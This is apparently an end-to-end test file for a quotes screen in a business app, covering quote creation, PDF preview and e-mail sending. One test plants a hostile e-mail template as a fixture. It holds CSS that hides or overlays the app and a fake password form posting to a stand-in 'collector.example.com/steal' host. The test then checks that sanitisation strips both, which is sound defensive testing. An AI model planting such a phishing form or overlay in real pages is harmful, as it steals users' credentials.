// The quotes roads in the pages: a new quote priced from the stock search and saved, and an
// existing quote shown as its PDF file in the print section and sent by e-mail from a template.
import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { HomePage } from './pages/HomePage.mjs';
import { pickOption } from './pages/ModalSelect.mjs';
import { EmailComposerPage, QuoteListPage, QuotePopupPage } from './pages/QuotePages.mjs';
import { SignInPage } from './pages/SignInPage.mjs';
import { Toasts } from './pages/Toasts.mjs';
import { eventually, sessionFor, useApp } from './support/harness.mjs';

describe('quotes', () => {
  const env = useApp();

  /** Signs Sam in and opens the quote list from its home tile. */
  async function quoteList(t) {
    const session = await sessionFor(t);
    const { page } = session;
    const signIn = new SignInPage(page);
    await signIn.open(env.appUrl);
    await signIn.signIn(env.address, 'staff', 'staff123');
    const home = new HomePage(page);
    await home.waitUntilShown();
    await home.tile('Zu Quotes').click();
    const list = new QuoteListPage(page);
    await list.waitUntilShown();
    // the first page of 8 (a loader still in view asks for the next one)
    await eventually(async () => assert.ok((await list.cards.count()) >= 8));
    assert.deepEqual(env.server.requestsFor('GetZuQuotes')[0].query, { search: '', skip: '0', take: '8', UserId: '2', Status: '' });
    return { session, page, list };
  }

  test('a new quote with a company and one stock line shows its totals and saves, and the list reloads', async (t) => {
    const { session, page, list } = await quoteList(t);
    await list.newQuote();
    const popup = new QuotePopupPage(page);
    await popup.waitUntilShown();
    await pickOption(page, 'Select Company Name', 'Acacia Ridge Farms');
    await eventually(async () => assert.equal(env.server.requestsFor('GetPriceCategoryID').at(-1)?.query.EntityID, '304'));

    // the lines tab adds a second, blank line to the one the quote opened with
    await popup.tab('Orders').click();
    const line = popup.line(1);
    await line.description.fill('panel 100');
    await line.suggestion('Cold room panel 100mm').click();
    await eventually(async () => assert.equal(await line.price.inputValue(), '100.00'));
    await line.qty.fill('3');
    await line.qty.blur();
    await eventually(async () => assert.deepEqual([await line.qty.inputValue(), await line.total.inputValue()], ['3.00', '300.00']));
    assert.deepEqual(await popup.totals(), ['3', '300.00', '45.00', '345.00']);
    assert.equal(await popup.line(2).card.count(), 1);
    assert.deepEqual(env.server.requestsFor('GetLatestSPStockList').map((r) => r.query.Search), ['panel 100']);

    const reloadsBefore = env.server.requestsFor('GetZuQuotes').length;
    await popup.tab('Save').click();
    await new Toasts(page).waitFor('Quote saved');
    await popup.waitUntilHidden();
    const [saved] = env.server.state.quoteSaves;
    assert.equal(saved.EntityID, 304);
    assert.deepEqual(saved.quoteItemList.map((l) => [l.StockID, l.StockCode, l.Qty, l.PriceEx, l.Tax]), [[71, 'CRP100', 3, 100, 15]]);
    // the list starts again from its first page, with the new quote on top
    assert.deepEqual(env.server.requestsFor('GetZuQuotes')[reloadsBefore]?.query, { search: '', skip: '0', take: '8', UserId: '2', Status: '' });
    await eventually(async () => assert.equal((await list.docIds())[0], 6001));
    assert.deepEqual(session.blocked, []);
  });

  test('an existing quote shows page 1 in the print tab and sends an e-mail with a template', async (t) => {
    const { session, page, list } = await quoteList(t);
    const [docId] = await list.docIds();
    await list.open(docId);
    const popup = new QuotePopupPage(page);
    await popup.waitUntilShown();
    await eventually(async () => assert.equal(env.server.requestsFor('GetQuote').length, 1));

    await popup.tab('Print').click();
    const viewer = popup.viewer();
    await viewer.page.and(page.getByRole('img', { name: 'Page 1 of 2' })).waitFor({ state: 'visible' });
    assert.equal((await viewer.caption.textContent())?.trim(), 'Page: 1 / 2');
    assert.equal(await popup.pageHasInk(), true);
    assert.equal(await viewer.button('Previous page').evaluate((b) => b.disabled), true);
    assert.deepEqual(env.server.requests.filter((r) => r.name?.startsWith('PreviewQuote')).map((r) => r.name), ['PreviewQuoteFile', 'PreviewQuoteShow']);
    await viewer.button('Next page').click();
    await viewer.page.and(page.getByRole('img', { name: 'Page 2 of 2' })).waitFor({ state: 'visible' });
    assert.equal(await viewer.button('Next page').evaluate((b) => b.disabled), true);
    const fitted = await viewer.page.evaluate((c) => c.getBoundingClientRect().width);
    await viewer.button('Zoom in').click();
    await eventually(async () => assert.ok((await viewer.page.evaluate((c) => c.getBoundingClientRect().width)) > fitted * 1.2));
    await viewer.button('100%').click();
    await eventually(async () => assert.equal(await viewer.page.evaluate((c) => c.getBoundingClientRect().width), fitted));

    await popup.mailButton().click();
    const composer = new EmailComposerPage(page);
    await composer.waitUntilShown();
    // the company's addresses flagged by the server come ticked
    await eventually(async () => assert.notEqual((await composer.pickerTexts())[0], 'Select TO'));
    await composer.subject.fill(`Quote ${docId}`);
    await composer.chooseTemplate('Quote Cover Letter');
    await eventually(async () => assert.match(await composer.body.innerText(), new RegExp(`Please find our quote ${docId} attached`)));
    await composer.send();
    await composer.waitUntilHidden();

    const [sent] = env.server.state.sentEmails;
    assert.deepEqual(sent.partNames, ['Email', 'QLink', 'ID']);
    assert.equal(sent.email.TemplateID, 41);
    assert.equal(sent.email.Subject, `Quote ${docId}`);
    assert.equal(sent.email.EntityID, env.server.state.quotes.find((q) => q.DocID === docId).EntityID);
    assert.ok(sent.email.EmailTo.length > 0);
    assert.match(sent.email.Body, new RegExp(`<b>${docId}</b>`));
    assert.deepEqual(session.blocked, []);
  });

  test('a template keeps its text, formatting, pictures and links; its styles and its form show nowhere and are not sent', async (t) => {
    const logo = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';
    env.server.state.staffPictures.push({ UserID: 0, ImageName: 'logo', ImageString: logo, FileName: 'company-logo.png' });
    const template = env.server.state.emailTemplates.find((x) => x.TemplateID === 41);
    template.Body = [
      '<style>body, ion-content { background: rgb(255, 0, 0) !important; } ion-modal { display: none !important; }</style>',
      `<p><img src="${env.address}/uploads/staff/company-logo.png" alt="Company logo" width="120"></p>`,
      '<p style="position: fixed; inset: 0; z-index: 99999">Dear {Company},<br>please find quote <b>{DocID}</b> <em>attached</em>.</p>',
      '<ul><li>Delivery in <u>two</u> weeks</li></ul>',
      '<table border="1"><tr><th>Item</th><td>Cold room</td></tr></table>',
      '<p><a href="https://www.example.com/terms">Our terms</a></p>',
      '<form action="https://collector.example.com/steal" method="post"><label>Confirm your password</label><input type="password" name="pw"><button>Sign in</button></form>',
    ].join('');

    const { session, page, list } = await quoteList(t);
    const [docId] = await list.docIds();
    await list.open(docId);
    const popup = new QuotePopupPage(page);
    await popup.waitUntilShown();
    await eventually(async () => assert.equal(env.server.requestsFor('GetQuote').length, 1));
    await popup.tab('Print').click();
    await popup.mailButton().click();
    const composer = new EmailComposerPage(page);
    await composer.waitUntilShown();
    await eventually(async () => assert.notEqual((await composer.pickerTexts())[0], 'Select TO'));
    await composer.chooseTemplate('Quote Cover Letter');
    await eventually(async () => assert.match(await composer.body.innerText(), /please find quote/));

    // what the template is for shows
    const picture = composer.body.getByRole('img', { name: 'Company logo' });
    await eventually(async () => assert.ok(await picture.evaluate((img) => img.complete && img.naturalWidth > 0)));
    assert.equal(await composer.body.locator('b', { hasText: String(docId) }).count(), 1);
    assert.equal(await composer.body.getByRole('listitem').innerText(), 'Delivery in two weeks');
    assert.equal(await composer.body.getByRole('cell', { name: 'Cold room' }).count(), 1);
    const link = composer.body.getByRole('link', { name: 'Our terms' });
    assert.deepEqual(await link.evaluate((a) => [a.getAttribute('href'), a.target, a.rel]), ['https://www.example.com/terms', '_blank', 'noopener noreferrer']);
    // what could take the app over does not
    assert.equal(await page.locator('input[type="password"]').count(), 0);
    assert.equal(await composer.body.locator('style, form, input, button, [style]').count(), 0);
    assert.doesNotMatch(await composer.body.innerText(), /password|Sign in/i);
    assert.notEqual(await page.evaluate(() => getComputedStyle(document.body).backgroundColor), 'rgb(255, 0, 0)');
    await composer.title.waitFor({ state: 'visible' });
    assert.equal(await composer.body.evaluate((el) => getComputedStyle(el.querySelector('p:nth-of-type(2)')).position), 'static');

    const shown = await composer.body.innerHTML();
    await composer.send();
    await composer.waitUntilHidden();
    const [sent] = env.server.state.sentEmails;
    assert.equal(sent.email.Body, shown);
    assert.doesNotMatch(sent.email.Body, /<style|<form|<input|<button|style=|collector\.example\.com|password/i);
    assert.match(sent.email.Body, /<img src="http:\/\/[^"]+\/uploads\/staff\/company-logo\.png"/);
    assert.deepEqual(session.blocked, []);
  });
});
